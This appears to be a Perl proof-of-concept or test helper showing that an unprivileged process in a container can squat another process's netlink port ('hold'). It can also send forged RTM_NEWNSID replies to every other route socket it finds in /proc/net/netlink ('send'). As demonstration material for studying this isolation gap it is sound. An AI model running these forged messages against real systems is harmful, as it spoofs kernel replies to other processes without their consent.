# What a process inside a container can do to another process's rtnetlink
# sockets in the container's network namespace, with no privilege at all:
# unicasts between netlink ports need none.
#
#   perl netlink_sender.pl hold PORT
#       binds a NETLINK_ROUTE socket to PORT (the port id that autobind
#       would give a socket of the process with that pid), prints "held"
#       and keeps it until killed.
#   perl netlink_sender.pl send [SKIP_PORT...]
#       sends one forged RTM_NEWNSID reply to every NETLINK_ROUTE socket
#       listed in /proc/net/netlink (the reader's own namespace) but the
#       kernel's, its own and the ones given; prints "sent PORT: delivered"
#       or "sent PORT: <error>" for each.
#   perl netlink_sender.pl assign ID PID
#       asks the kernel to give the network namespace of process PID the
#       id ID in the reader's own namespace (RTM_NEWNSID, which needs
#       CAP_NET_ADMIN there, as a container's root has), and prints
#       "assigned" or the error.
use strict;
use warnings;
use Socket qw(SOCK_RAW);

use constant {
    AF_NETLINK => 16, NETLINK_ROUTE => 0, RTM_NEWNSID => 88, NETNSA_NSID => 1, NETNSA_PID => 2,
    NLMSG_ERROR => 2, NLM_F_REQUEST => 1, NLM_F_ACK => 4,
};

sub address { pack('S x2 L L', AF_NETLINK, $_[0], 0) }

sub route_socket {
    socket(my $socket, AF_NETLINK, SOCK_RAW, NETLINK_ROUTE) or die "socket: $!\n";
    bind($socket, address($_[0])) or die "bind $_[0]: $!\n";
    my (undef, $port) = unpack('S x2 L L', getsockname($socket));
    return ($socket, $port);
}

my $mode = shift // '';
if ($mode eq 'hold') {
    my ($socket) = route_socket(shift);
    $| = 1;
    print "held\n";
    sleep 1 while 1;
} elsif ($mode eq 'send') {
    my %skip = map { $_ => 1 } @ARGV;
    my ($socket, $own) = route_socket(0);
    $skip{0} = $skip{$own} = 1;
    open(my $table, '<', '/proc/net/netlink') or die "/proc/net/netlink: $!\n";
    <$table>;
    my @ports;
    while (<$table>) {
        my (undef, $protocol, $port) = split;
        push @ports, $port if $protocol == NETLINK_ROUTE && !$skip{$port};
    }
    for my $port (@ports) {
        # A namespace-id reply naming id 0, stamped with the target's port.
        my $attribute = pack('S S l', 8, NETNSA_NSID, 0);
        my $body = pack('C x3', 0) . $attribute;
        my $message = pack('L S S L L', 16 + length $body, RTM_NEWNSID, 0, 1, $port) . $body;
        my $sent = send($socket, $message, 0, address($port));
        print "sent $port: ", (defined $sent ? 'delivered' : lc $!), "\n";
    }
    print "no socket to send to\n" unless @ports;
} elsif ($mode eq 'assign') {
    my ($id, $pid) = @ARGV;
    my ($socket) = route_socket(0);
    my $body = pack('C x3', 0) . pack('S S l', 8, NETNSA_NSID, $id) . pack('S S L', 8, NETNSA_PID, $pid);
    my $message = pack('L S S L L', 16 + length $body, RTM_NEWNSID, NLM_F_REQUEST | NLM_F_ACK, 1, 0) . $body;
    defined send($socket, $message, 0, address(0)) or die "send: $!\n";
    defined recv($socket, my $reply, 8192, 0) or die "recv: $!\n";
    my (undef, $type, undef, undef, undef, $error) = unpack('L S S L L l', $reply);
    die "no acknowledgement\n" unless $type == NLMSG_ERROR;
    $! = -$error;
    print $error == 0 ? "assigned\n" : lc("$!") . "\n";
} else {
    die "usage: netlink_sender.pl hold PORT | send [SKIP_PORT...] | assign ID PID\n";
}
